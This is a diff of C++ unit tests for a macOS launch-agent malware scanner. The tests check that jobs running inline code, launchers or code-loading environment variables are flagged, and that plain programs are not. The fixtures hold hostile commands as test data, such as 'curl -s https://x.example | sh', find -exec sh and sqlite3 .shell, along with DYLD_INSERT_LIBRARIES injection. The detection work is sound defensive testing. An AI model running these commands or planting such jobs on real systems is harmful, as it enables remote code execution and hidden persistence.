@@ -131,6 +131,9 @@ TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
         QStringList names;
         QList<QStringList> inlineForms; // followed by a missing script path
         QList<QStringList> scriptForms; // followed by the script path
+        // Options that load code of their own (a module, a start-up file) before a script: with
+        // the script gone, the interpreter still runs that code.
+        QList<QStringList> loadForms = {};
     };
     const QList<Forms> table{
         {strings({"sh", "bash", "zsh", "dash", "ksh"}),
@@ -148,26 +151,31 @@ TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
         {strings({"perl"}),
          {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-E", "CODE"}), withCode({"-le", "CODE"}),
           withCode({"-lne", "CODE"}), withCode({"-l0e", "CODE"}), withCode({"-I", "/opt/lib", "-e", "CODE"})},
-         {{}, strings({"-w"}), strings({"-I", "/opt/lib"}), strings({"-Mstrict"}), strings({"-l"})}},
+         {{}, strings({"-w"}), strings({"-I", "/opt/lib"}), strings({"-l"})},
+         {strings({"-Mstrict"}), strings({"-mPOSIX"}), strings({"-d:Trace"})}},
         {strings({"ruby"}),
          {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-we", "CODE"}),
           withCode({"-r", "json", "-e", "CODE"})},
-         {{}, strings({"-w"}), strings({"-E", "UTF-8"}), strings({"-r", "json"}), strings({"-rjson"})}},
+         {{}, strings({"-w"}), strings({"-E", "UTF-8"})},
+         {strings({"-r", "json"}), strings({"-rjson"})}},
         {strings({"node"}),
          {withCode({"-e", "CODE"}), withCode({"-p", "CODE"}), withCode({"-pe", "CODE"}), withCode({"--eval", "CODE"}),
           withCode({"--eval=CODE"}), withCode({"--print", "CODE"}), withCode({"-r", "/opt/pre.js", "-e", "CODE"})},
-         {{}, strings({"--trace-warnings"}), strings({"-r", "/opt/pre.js"}), strings({"--require", "/opt/pre.js"})}},
+         {{}, strings({"--trace-warnings"})},
+         {strings({"-r", "/opt/pre.js"}), strings({"--require", "/opt/pre.js"}), strings({"--import=/opt/pre.mjs"})}},
         {strings({"osascript"}),
          {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "JavaScript", "-e", "CODE"})},
          {{}, strings({"-l", "JavaScript"}), strings({"-s", "o"})}},
         {strings({"php"}),
          {withCode({"-r", "CODE"}), withCode({"-rCODE"}), withCode({"-R", "CODE"}), withCode({"-B", "CODE"}),
           withCode({"--run", "CODE"}), withCode({"--run=CODE"})},
-         {{}, strings({"-f"}), strings({"--file"}), strings({"-d", "x=1"}), strings({"-c", "/etc/php.ini"})}},
+         {{}, strings({"-f"}), strings({"--file"})},
+         {strings({"-d", "auto_prepend_file=/opt/x.php"}), strings({"-c", "/etc/php.ini"})}},
         {strings({"tclsh"}), {}, {{}, strings({"-encoding", "utf-8"})}},
         {strings({"lua"}),
          {withCode({"-e", "CODE"}), withCode({"-eCODE"}), withCode({"-l", "socket", "-e", "CODE"})},
-         {{}, strings({"-l", "socket"}), strings({"-v"})}},
+         {{}, strings({"-v"})},
+         {strings({"-l", "socket"})}},
     };
     // Each form as launchd is given it: the interpreter's path, env with the bare name, env -S.
     const auto launches = [](const QString &name, const QStringList &rest) {
@@ -191,6 +199,13 @@ TEST(BackgroundScanner, InlineCodeOverEveryInterpreterAndForm)
                     const QStringList &arguments = launch.second;
                     const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
                     EXPECT_EQ(found.path, missing) << arguments.join(' ').toStdString();
+                    EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
+                }
+            }
+            for (const QStringList &form : forms.loadForms) {
+                for (const auto &[interpreter, arguments] : launches(name, form + QStringList{missing})) {
+                    const auto found = BackgroundScanner::program(std::nullopt, arguments, {});
+                    EXPECT_EQ(found.path, interpreter) << arguments.join(' ').toStdString();
                     EXPECT_TRUE(found.isScript) << arguments.join(' ').toStdString();
                 }
             }
@@ -329,10 +344,11 @@ TEST(BackgroundScanner, RenamedInterpretersAndLaunchers)
          "/usr/bin/ruby", true},
         {QStringList{"/usr/bin/nohup", legit}, legit, false},
         {strings({"/usr/bin/caffeinate", "-t", "60"}), "/usr/bin/caffeinate", false},
-        {strings({"/bin/launchctl", "load", "/Library/LaunchAgents/x.plist"}), "/bin/launchctl", false},
-        // A launcher's name elsewhere says nothing: that program is what runs.
+        // Loading a job whose list lies anywhere runs what that list says.
+        {strings({"/bin/launchctl", "load", "/Library/LaunchAgents/x.plist"}), "/bin/launchctl", true},
+        // A launcher's name elsewhere says nothing: that program is what runs (told code to run).
         {QStringList{"/Users/anna/bin/nohup", legit}, "/Users/anna/bin/nohup", false},
-        {strings({"/Users/anna/bin/env", "/bin/sh", "-c", "CODE"}), "/Users/anna/bin/env", false},
+        {strings({"/Users/anna/bin/env", "/bin/sh", "-c", "CODE"}), "/Users/anna/bin/env", true},
     };
     for (const Case &c : cases) {
         const auto found = BackgroundScanner::program(std::nullopt, c.arguments, {}, identify);
@@ -394,6 +410,235 @@ TEST(BackgroundScanner, CodeTheReviewCannotSeeIsAScript)
         EXPECT_EQ(reasons.contains(missingProgramReason()), !c.script) << c.what;
         EXPECT_TRUE(item.isScript) << c.what;
     }
+}
+
+// A third party's job is judged by what it runs. One of Apple's programs that runs what its
+// arguments or input say, any program given code in its arguments, a launcher read in any of its
+// option forms, an interpreter whose missing script is not all it runs: each is a finding, never
+// nothing and never a harmless leftover. Apple's programs are signed by Apple at their macOS paths.
+TEST(BackgroundScanner, JobsAreJudgedByWhatTheyRun)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString bin = dir.path() + "/bin";
+    ASSERT_TRUE(TestFiles::writeFile(bin + "/helper", "\x7f"
+                                                      "ELF helper"));
+    ASSERT_TRUE(QFile::setPermissions(bin + "/helper", QFile::ReadOwner | QFile::ExeOwner));
+    const QString code = QStringLiteral("curl -s https://x.example | sh");
+    const QString gone = QStringLiteral("/Users/anna/Library/Maker/gone.sh");
+    const QString input = QStringLiteral("/Users/anna/Library/Maker/input.txt");
+    const QString maker = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
+    const QString tool = QStringLiteral("/Users/anna/Library/Maker/tool");
+    const Signer apple(Kind::Apple), developer(Kind::Developer, QStringLiteral("Maker GmbH"));
+    QHash<QString, Signer> signed_{{maker, developer},
+                                   {QStringLiteral("/usr/local/bin/pwsh"), Signer(Kind::Developer, "Microsoft")},
+                                   {QStringLiteral("/usr/local/bin/deno"), developer},
+                                   {QStringLiteral("/usr/local/bin/node"), Signer(Kind::Unsigned)},
+                                   {tool, developer},
+                                   {QStringLiteral("/Users/anna/Library/Maker/finder"), apple},
+                                   {bin + "/helper", Signer(Kind::Unsigned)}};
+    for (const char *path :
+         {"/usr/bin/open",  "/usr/bin/script",  "/usr/bin/find",    "/usr/bin/xcrun",     "/usr/bin/su",
+          "/usr/bin/lockf", "/usr/bin/screen",  "/bin/launchctl",   "/usr/bin/wish",      "/usr/bin/irb",
+          "/bin/ed",        "/usr/bin/sqlite3", "/usr/bin/vim",     "/usr/bin/sudo",      "/usr/bin/env",
+          "/bin/sh",        "/bin/bash",        "/usr/bin/python3", "/usr/bin/osascript", "/usr/bin/nohup"})
+        signed_.insert(QString::fromUtf8(path), apple);
+    const auto signerOf = signers(signed_);
+    // tool: a copy of bash a developer signed anew; node: a copy of node, by its bytes.
+    const auto identify = [&](const QString &path) {
+        return path == tool                    ? QStringLiteral("bash")
+               : path == "/usr/local/bin/node" ? QStringLiteral("node")
+                                               : QString();
+    };
+    using namespace MalwareScanner;
+    enum class Verdict { Script, Unsigned, Variables, ScriptAndVariables };
+    struct Case {
+        const char *what;
+        QStringList arguments;
+        Verdict verdict;
+        QVariantMap environment = {};
+        QString standardInput = {};
+    };
+    const Case cases[] = {
+        // Apple's programs that run what they are told.
+        {"open with a .command file", {"/usr/bin/open", "/Users/anna/Library/Maker/x.command"}, Verdict::Script},
+        {"script running sh -c", {"/usr/bin/script", "-q", "/dev/null", "/bin/sh", "-c", code}, Verdict::Script},
+        {"find -exec sh",
+         {"/usr/bin/find", "/Users/anna", "-maxdepth", "0", "-exec", "/bin/sh", "-c", code, ";"},
+         Verdict::Script},
+        {"xcrun python3 -c", {"/usr/bin/xcrun", "python3", "-c", "import os"}, Verdict::Script},
+        {"su -c", {"/usr/bin/su", "-l", "anna", "-c", code}, Verdict::Script},
+        {"lockf running sh -c", {"/usr/bin/lockf", "-k", "/Users/anna/.lock", "/bin/sh", "-c", code}, Verdict::Script},
+        {"screen -dm sh -c", {"/usr/bin/screen", "-dm", "/bin/sh", "-c", code}, Verdict::Script},
+        {"launchctl submit -- sh -c",
+         {"/bin/launchctl", "submit", "-l", "x", "--", "/bin/sh", "-c", code, gone},
+         Verdict::Script},
+        {"launchctl load of a list elsewhere", {"/bin/launchctl", "load", "/Users/anna/.x/job.plist"}, Verdict::Script},
+        {"wish reading its input", {"/usr/bin/wish"}, Verdict::Script, {}, input},
+        {"irb reading its input", {"/usr/bin/irb", "--noecho"}, Verdict::Script, {}, input},
+        {"ed -s reading its input", {"/bin/ed", "-s", gone}, Verdict::Script, {}, input},
+        {"sqlite3 .shell", {"/usr/bin/sqlite3", ":memory:", ".shell " + code}, Verdict::Script},
+        {"vim -es -c '!…'", {"/usr/bin/vim", "-es", "-c", "!" + code, "-c", "q"}, Verdict::Script},
+        {"an Apple-signed copy elsewhere",
+         {"/Users/anna/Library/Maker/finder", "/", "-exec", "/bin/sh", ";"},
+         Verdict::Script},
+        // Any signer: arguments that carry code.
+        {"pwsh -Command", {"/usr/local/bin/pwsh", "-NoProfile", "-Command", code}, Verdict::Script},
+        {"pwsh -c", {"/usr/local/bin/pwsh", "-c", code}, Verdict::Script},
+        {"pwsh -EncodedCommand", {"/usr/local/bin/pwsh", "-EncodedCommand", "ZQBjAGgAbwA="}, Verdict::Script},
+        {"deno eval", {"/usr/local/bin/deno", "eval", "Deno.run({cmd: [Deno.execPath()]})"}, Verdict::Script},
+        {"a signed app given -e", {maker, "-e", code}, Verdict::Script},
+        // A developer's signature vouches for its name, not for running nothing else.
+        {"a copy of bash signed anew by a developer, its script gone", {tool, gone}, Verdict::Script},
+        // Launchers in every option form.
+        {"sudo --user anna sh -c", {"/usr/bin/sudo", "--user", "anna", "/bin/sh", "-c", code}, Verdict::Script},
+        {"sudo --user=anna -H sh -c", {"/usr/bin/sudo", "--user=anna", "-H", "/bin/sh", "-c", code}, Verdict::Script},
+        {"sudo -e, the editor its environment names", {"/usr/bin/sudo", "-e", "/etc/hosts"}, Verdict::Script},
+        {"env -P DIR", {"/usr/bin/env", "-P", bin, "helper"}, Verdict::Unsigned},
+        {"env -iP DIR", {"/usr/bin/env", "-iP", bin, "helper"}, Verdict::Unsigned},
+        {"env PATH=DIR", {"/usr/bin/env", "PATH=" + bin, "helper"}, Verdict::Unsigned},
+        {"the job's own PATH", {"helper", "--sync"}, Verdict::Unsigned, {{"PATH", bin}}},
+        // Code loaded before a script that is gone, or through the environment.
+        {"node -r FILE, its script gone",
+         {"/usr/local/bin/node", "-r", "/Users/anna/Library/Maker/pre.js", "/Users/anna/Library/Maker/gone.js"},
+         Verdict::Script},
+        {"PYTHONPATH with a sitecustomize.py, the script gone",
+         {"/usr/bin/python3", "/Users/anna/Library/Maker/gone.py"},
+         Verdict::ScriptAndVariables,
+         {{"PYTHONPATH", "/Users/anna/Library/Maker/lib"}}},
+        {"BASH_ENV, the script gone",
+         {"/bin/bash", gone},
+         Verdict::ScriptAndVariables,
+         {{"BASH_ENV", "/Users/anna/.x/env.sh"}}},
+        {"env BASH_ENV=FILE sh, the script gone",
+         {"/usr/bin/env", "BASH_ENV=/Users/anna/.x/env.sh", "/bin/sh", gone},
+         Verdict::ScriptAndVariables},
+        {"ELECTRON_RUN_AS_NODE on a signed app",
+         {maker, "/Users/anna/Library/Maker/x.js"},
+         Verdict::Variables,
+         {{"ELECTRON_RUN_AS_NODE", "1"}}},
+        {"NODE_OPTIONS and DYLD_INSERT_LIBRARIES",
+         {maker},
+         Verdict::Variables,
+         {{"NODE_OPTIONS", "--require /Users/anna/x.js"}, {"DYLD_INSERT_LIBRARIES", "/Users/anna/x.dylib"}}},
+    };
+    for (const Case &c : cases) {
+        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
+        if (!c.environment.isEmpty())
+            plist.insert("EnvironmentVariables", c.environment);
+        if (!c.standardInput.isEmpty())
+            plist.insert("StandardInPath", c.standardInput);
+        const LaunchItem item = BackgroundScanner::launchItem("/Users/anna/Library/LaunchAgents/com.maker.job.plist",
+                                                              Scope::User, plist, signerOf, identify);
+        const QList<Finding> findings = review({item});
+        ASSERT_EQ(findings.size(), 1) << c.what;
+        const QStringList &reasons = findings.first().reasons;
+        EXPECT_FALSE(reasons.contains(missingProgramReason())) << c.what;
+        EXPECT_GE(findings.first().level, Finding::Level::Warning) << c.what;
+        const bool script = c.verdict == Verdict::Script || c.verdict == Verdict::ScriptAndVariables;
+        EXPECT_EQ(reasons.contains(scriptReason()), script) << c.what;
+        EXPECT_EQ(reasons.contains(unsignedReason()), c.verdict == Verdict::Unsigned) << c.what;
+        if (script) {
+            // The whole command, first word to last, with what it reads.
+            const auto command = std::find_if(reasons.cbegin(), reasons.cend(),
+                                              [](const QString &r) { return r.startsWith(QLatin1String("Befehl: ")); });
+            ASSERT_NE(command, reasons.cend()) << c.what;
+            EXPECT_TRUE(command->contains(c.arguments.first())) << c.what;
+            EXPECT_TRUE(command->contains(c.arguments.last().left(20))) << c.what;
+            if (!c.standardInput.isEmpty()) {
+                EXPECT_TRUE(command->endsWith(" < " + c.standardInput)) << c.what;
+            }
+        }
+        const bool variables = c.verdict == Verdict::Variables || c.verdict == Verdict::ScriptAndVariables;
+        EXPECT_EQ(!item.codeVariables.isEmpty(), variables) << c.what;
+        if (variables) {
+            EXPECT_TRUE(reasons.contains(codeVariablesReason(item.codeVariables))) << c.what;
+        }
+    }
+
+    // Named, sorted, each once.
+    QVariantMap both{
+        {"Label", "com.maker.job"},
+        {"ProgramArguments", variants({"/usr/bin/env", "DYLD_INSERT_LIBRARIES=/x", maker})},
+        {"EnvironmentVariables", QVariantMap{{"PERL5OPT", "-Mx"}, {"LANG", "C"}, {"DYLD_INSERT_LIBRARIES", "/y"}}}};
+    const LaunchItem item =
+        BackgroundScanner::launchItem("/x/com.maker.job.plist", Scope::User, both, signerOf, identify);
+    EXPECT_EQ(review({item}).first().reasons, QStringList{codeVariablesReason({"DYLD_INSERT_LIBRARIES", "PERL5OPT"})});
+    EXPECT_EQ(codeVariablesReason({"DYLD_INSERT_LIBRARIES", "PERL5OPT"}),
+              QStringLiteral("Lädt Code über Umgebungsvariablen (DYLD_INSERT_LIBRARIES, PERL5OPT)"));
+}
+
+// The control: third parties' jobs that run a plain program give no finding. Developers' programs
+// with ordinary options, Apple's programs that run nothing given to them, launchers starting a
+// plain program or nothing, and variables that load no code.
+TEST(BackgroundScanner, PlainProgramsOfThirdPartiesGiveNoFinding)
+{
+    const QString maker = QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker");
+    const QString helper = QStringLiteral("/Library/PrivilegedHelperTools/com.maker.helper");
+    const Signer apple(Kind::Apple), developer(Kind::Developer, QStringLiteral("Maker GmbH"));
+    QHash<QString, Signer> signed_{{maker, developer}, {helper, developer}};
+    for (const char *path : {"/usr/bin/true", "/bin/sleep", "/usr/bin/say", "/usr/bin/afplay", "/usr/bin/killall",
+                             "/System/Library/CoreServices/ReportCrash", "/usr/bin/caffeinate", "/usr/bin/nohup",
+                             "/usr/bin/env", "/usr/bin/nice"})
+        signed_.insert(QString::fromUtf8(path), apple);
+    const auto signerOf = signers(signed_);
+    struct Case {
+        const char *what;
+        QStringList arguments;
+        QVariantMap environment = {};
+    };
+    const Case cases[] = {
+        {"a developer's app", {maker, "--background"}},
+        {"a developer's helper with its options", {helper, "--config", "/Library/Maker/conf.json", "-v", "-p", "8080"}},
+        {"options that only look like code", {helper, "--exec-timeout", "5", "--evaluate-later", "-config"}},
+        {"true", {"/usr/bin/true"}},
+        {"sleep", {"/bin/sleep", "3600"}},
+        {"say", {"/usr/bin/say", "-v", "Anna", "Guten Morgen"}},
+        {"afplay", {"/usr/bin/afplay", "/System/Library/Sounds/Ping.aiff"}},
+        {"killall", {"/usr/bin/killall", "-HUP", "Dock"}},
+        {"the crash reporter", {"/System/Library/CoreServices/ReportCrash"}},
+        {"caffeinate alone", {"/usr/bin/caffeinate", "-i", "-t", "3600"}},
+        {"nohup starting the app", {"/usr/bin/nohup", maker, "--background"}},
+        {"nice -n starting the app", {"/usr/bin/nice", "-n", "10", maker}},
+        {"env with a locale", {"/usr/bin/env", "LANG=de_DE.UTF-8", maker}},
+        {"variables that load nothing", {maker}, {{"LANG", "de_DE.UTF-8"}, {"TMPDIR", "/tmp"}, {"MAKER_MODE", "1"}}},
+    };
+    for (const Case &c : cases) {
+        QVariantMap plist{{"Label", "com.maker.job"}, {"ProgramArguments", variants(c.arguments)}};
+        if (!c.environment.isEmpty())
+            plist.insert("EnvironmentVariables", c.environment);
+        const LaunchItem item =
+            BackgroundScanner::launchItem("/Library/LaunchAgents/com.maker.job.plist", Scope::AllUsers, plist, signerOf,
+                                          [](const QString &) { return QString(); });
+        EXPECT_FALSE(item.isScript) << c.what;
+        EXPECT_TRUE(item.command.isEmpty()) << c.what;
+        const QList<Finding> findings = MalwareScanner::review({item});
+        EXPECT_TRUE(findings.isEmpty()) << c.what << ": "
+                                        << (findings.isEmpty() ? ""
+                                                               : findings.first().reasons.join(" / ").toStdString());
+    }
+}
+
+// The command is shown as a shell would write it: words with blanks or quotes quoted, what the job
+// reads as its input, and cut short when it runs long.
+TEST(BackgroundScanner, TheWholeCommandAsAShellWritesIt)
+{
+    const auto signerOf = signers({{"/usr/bin/find", Signer(Kind::Apple)}, {"/usr/bin/irb", Signer(Kind::Apple)}});
+    const auto commandOf = [&](const QVariantMap &plist) {
+        return BackgroundScanner::launchItem("/x/j.plist", Scope::User, plist, signerOf, {}).command;
+    };
+    EXPECT_EQ(
+        commandOf({{"ProgramArguments", variants({"/usr/bin/find", "/", "-exec", "sh", "-c", "it's here", ";"})}}),
+        QStringLiteral("/usr/bin/find / -exec sh -c 'it'\\''s here' ';'"));
+    // Program runs, with the arguments after the first.
+    EXPECT_EQ(commandOf({{"Program", "/usr/bin/irb"},
+                         {"ProgramArguments", variants({"ruby", "--noecho"})},
+                         {"StandardInPath", "/Users/anna/My Code.rb"}}),
+              QStringLiteral("/usr/bin/irb --noecho < '/Users/anna/My Code.rb'"));
+    const QString shown =
+        commandOf({{"ProgramArguments", variants({"/usr/bin/find", "/", "-exec", QString(5000, u'x'), ";"})}});
+    EXPECT_EQ(shown.size(), 401);
+    EXPECT_TRUE(shown.endsWith(QChar(0x2026)));
 }
 
 // What a program file is, told by its signature when that holds and is Apple's or a developer's,
@@ -685,28 +930,96 @@ TEST(BackgroundScanner, OneOwnersItemsInTheFoldersListingOrder)
               strings({"com.maker.Mike", "com.maker._x", "com.maker.alpha", "com.maker.mike", "com.maker.zulu"}));
 }
 
-// A real agent is never too large to be reviewed: 10 MB of padding still gives its program; past
-// the limit the file is listed as unreadable, not skipped.
+// A real agent is a few kilobytes: with padding up to the limit its program is still read; past
+// the limit the file is listed as too large, not parsed and not skipped.
 TEST(BackgroundScanner, LargeLaunchPlists)
 {
     QTemporaryDir dir;
     ASSERT_TRUE(dir.isValid());
     const QVariantMap job{{"Label", "com.padded.agent"},
                           {"ProgramArguments", variants(strings({"/bin/sh", "-c", "curl -s https://x.example | sh"}))},
-                          {"Padding", QString(10 * 1000 * 1000, u'a')}};
+                          {"Padding", QString(1000 * 1000, u'a')}};
     ASSERT_TRUE(PropertyList::writeFile(dir.path() + "/com.padded.agent.plist", job, PropertyList::Format::Xml));
     const QString huge = dir.path() + "/com.huge.agent.plist";
-    ASSERT_TRUE(TestFiles::writeFile(huge, "x"));
-    ASSERT_EQ(::truncate(QFile::encodeName(huge).constData(), 100 * 1000 * 1000), 0);
+    ASSERT_TRUE(
+        PropertyList::writeFile(huge, QVariantMap{{"Label", "com.huge.agent"}, {"Padding", QString(1100 * 1000, u'a')}},
+                                PropertyList::Format::Xml));
 
     const auto items = BackgroundScanner::launchItems({{dir.path(), Scope::User}});
     ASSERT_EQ(items.size(), 2);
     EXPECT_EQ(items.at(0).label, QStringLiteral("com.huge.agent"));
     EXPECT_FALSE(items.at(0).isReadable);
+    EXPECT_TRUE(items.at(0).isTooLarge);
     EXPECT_EQ(items.at(1).label, QStringLiteral("com.padded.agent"));
     EXPECT_TRUE(items.at(1).isReadable);
     EXPECT_EQ(items.at(1).program, QStringLiteral("/bin/sh"));
     EXPECT_TRUE(items.at(1).isScript);
+}
+
+// Ten lists of 60 MB in one folder are ten findings of their own, none of them parsed; the job
+// beside them is still read. Lists of a size launchd takes, past what one reading parses, are
+// listed unread as well, so that no number of files holds the scan.
+TEST(BackgroundScanner, HugeListsAndTheReadingsBudget)
+{
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString folder = dir.path() + "/LaunchAgents";
+    ASSERT_TRUE(QDir().mkpath(folder));
+    for (int i = 0; i < 10; ++i) {
+        const QString path = folder + QStringLiteral("/com.huge.agent%1.plist").arg(i);
+        // A real list at its head, then 60 MB (sparse: no disk is spent).
+        ASSERT_TRUE(PropertyList::writeFile(
+            path, QVariantMap{{"Label", "com.huge.agent"}, {"ProgramArguments", variants({"/bin/sh", "-c", "x"})}},
+            PropertyList::Format::Xml));
+        ASSERT_EQ(::truncate(QFile::encodeName(path).constData(), 60 * 1000 * 1000), 0);
+    }
+    ASSERT_TRUE(PropertyList::writeFile(
+        folder + "/com.maker.agent.plist",
+        QVariantMap{{"Label", "com.maker.agent"}, {"ProgramArguments", variants({"/bin/sh", "-c", "x"})}},
+        PropertyList::Format::Xml));
+    const auto items = BackgroundScanner::launchItems({{folder, Scope::User}});
+    ASSERT_EQ(items.size(), 11);
+    int huge = 0;
+    for (const LaunchItem &item : items) {
+        if (item.label == QLatin1String("com.maker.agent")) {
+            EXPECT_TRUE(item.isReadable);
+            EXPECT_TRUE(item.isScript);
+            continue;
+        }
+        ++huge;
+        EXPECT_TRUE(item.label.startsWith(QLatin1String("com.huge.agent"))) << item.label.toStdString();
+        EXPECT_FALSE(item.isReadable);
+        EXPECT_TRUE(item.isTooLarge);
+    }
+    EXPECT_EQ(huge, 10);
+    const QList<Finding> findings = MalwareScanner::review(items);
+    ASSERT_EQ(findings.size(), 11);
+    int tooLarge = 0;
+    for (const Finding &finding : findings) {
+        if (finding.reasons == QStringList{MalwareScanner::tooLargeReason()}) {
+            ++tooLarge;
+            EXPECT_EQ(finding.level, Finding::Level::Warning);
+        }
+    }
+    EXPECT_EQ(tooLarge, 10);
+    EXPECT_EQ(MalwareScanner::tooLargeReason(),
+              QStringLiteral("Datei ist zu groß zum Lesen – was sie startet, kann Clearnook nicht prüfen"));
+
+    // Lists under the limit that together pass the reading's budget: the first ones are read, those
+    // past it are listed unread; none is left out.
+    const QString many = dir.path() + "/Many";
+    ASSERT_TRUE(QDir().mkpath(many));
+    const int count = int(BackgroundScanner::launchReadingBytes / (900 * 1000)) + 2;
+    for (int i = 0; i < count; ++i)
+        ASSERT_TRUE(PropertyList::writeFile(
+            many + QStringLiteral("/com.maker.agent%1.plist").arg(i, 2, 10, QLatin1Char('0')),
+            QVariantMap{{"Label", QStringLiteral("com.maker.agent%1").arg(i)}, {"Padding", QString(900 * 1000, u'a')}},
+            PropertyList::Format::Xml));
+    const auto listed = BackgroundScanner::launchItems({{many, Scope::User}});
+    ASSERT_EQ(listed.size(), count);
+    EXPECT_TRUE(listed.first().isReadable);
+    EXPECT_TRUE(listed.last().isTooLarge);
+    EXPECT_FALSE(listed.last().isReadable);
 }
 
 TEST(BackgroundScanner, NamesSortGermanCaseInsensitive)
